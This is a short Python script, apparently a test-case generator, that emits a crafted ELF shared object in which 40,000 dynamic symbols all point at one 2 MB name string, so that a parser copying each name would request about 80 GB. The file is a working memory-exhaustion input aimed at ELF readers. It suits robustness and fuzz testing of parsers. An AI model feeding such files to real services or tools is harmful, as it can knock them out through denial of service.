# CraftedExports.py: writes to standard output a 3 MB ELF shared object whose 40,000 dynamic
# symbols all name one 2 MB string: a reader that copies each symbol's name asks for 80 GB.
import struct
import sys

COUNT, LENGTH = 40000, 2 * 1024 * 1024
HEADER, SECTION = 64, 64
names = b"\0" + b"a" * LENGTH + b"\0"
symbols = b"\0" * 24 + struct.pack("<IBBHQQ", 1, 0x12, 0, 1, 0x1000, 0) * COUNT
names_at = HEADER + len(symbols)
sections_at = names_at + len(names)
header = b"\x7fELF" + bytes([2, 1, 1]) + b"\0" * 9
header += struct.pack("<HHIQQQIHHHHHH", 3, 62, 1, 0, 0, sections_at, 0, HEADER, 56, 0, SECTION,
                      3, 0)
# The null section, the dynamic symbols (linked to the names), the names.
sections = b"\0" * SECTION
sections += struct.pack("<IIQQQQIIQQ", 0, 11, 2, 0, HEADER, len(symbols), 2, 1, 8, 24)
sections += struct.pack("<IIQQQQIIQQ", 0, 3, 2, 0, names_at, len(names), 0, 0, 1, 0)
sys.stdout.buffer.write(header + symbols + names + sections)
